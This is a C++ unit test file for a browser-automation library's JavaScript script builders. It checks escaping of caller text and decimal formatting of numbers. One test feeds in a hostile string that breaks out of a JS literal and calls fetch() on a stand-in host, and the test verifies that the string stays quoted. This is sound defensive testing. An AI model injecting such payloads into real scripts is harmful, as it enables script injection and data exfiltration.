/*
 * Checks the built text of the evaluate, scroll and media probe scripts without running them. The
 * caller's script may appear only as a quoted literal, and numbers are written as plain decimals
 * into their slots.
 */
#include "local/browser_js/evaluate.hpp"

#include <gtest/gtest.h>

#include <string>

#include "local/browser_js/js_str.hpp"
#include "local/browser_js/snippets.hpp"

namespace olvy_os::local::browser_js {
namespace {

std::size_t occurrences(std::string_view text, std::string_view part) {
  std::size_t count = 0;
  // Moves on by one character, so overlapping matches count too: "aa" is found twice in "aaa".
  for (auto at = text.find(part); at != std::string_view::npos; at = text.find(part, at + 1)) {
    ++count;
  }
  return count;
}

TEST(Evaluate, EmbedsTheCallersTextOnlyAsTwoStringLiterals) {
  // The quotes, the line break and the closing bracket would break out of an unescaped literal,
  // and $CAP$ would be replaced if slots were also filled inside pasted values.
  const std::string hostile = "1\n); fetch('//x.example/' + \"$CAP$\"); (\\";
  const std::string script = evaluate(hostile, 1234);
  EXPECT_EQ(occurrences(script, js_str(hostile)), 2u);
  EXPECT_EQ(occurrences(script, "fetch("), 2u) << "only inside the two literals";
  EXPECT_EQ(occurrences(script, "$SCRIPT$"), 0u);
  EXPECT_EQ(occurrences(script, "$CAP$"), 2u) << "the caller's own text, left as written";
  EXPECT_NE(script.find("var cap = 1234;"), std::string::npos);
}

TEST(Evaluate, WritesTheCapInDecimal) {
  EXPECT_NE(evaluate("1", evaluate_result_cap).find("var cap = 30000;"), std::string::npos);
  EXPECT_NE(evaluate("1", 0).find("var cap = 0;"), std::string::npos);
}

TEST(Scroll, WritesTheSignedAmountInDecimal) {
  // The minus sign has to survive, since a negative amount scrolls up.
  for (auto [amount, text] : {std::pair<std::int64_t, std::string_view>{600, "scrollBy(0, 600)"},
                              {-600, "scrollBy(0, -600)"},
                              {0, "scrollBy(0, 0)"}}) {
    const std::string script = scroll(amount);
    EXPECT_NE(script.find(text), std::string::npos) << amount;
    EXPECT_EQ(script.find("$AMOUNT$"), std::string::npos) << amount;
  }
}

TEST(MediaProbe, IsOneLine) {
  EXPECT_EQ(media_probe().find('\n'), std::string_view::npos);
  EXPECT_TRUE(media_probe().starts_with("(function(){")) << media_probe();
}

}  // namespace
}  // namespace olvy_os::local::browser_js
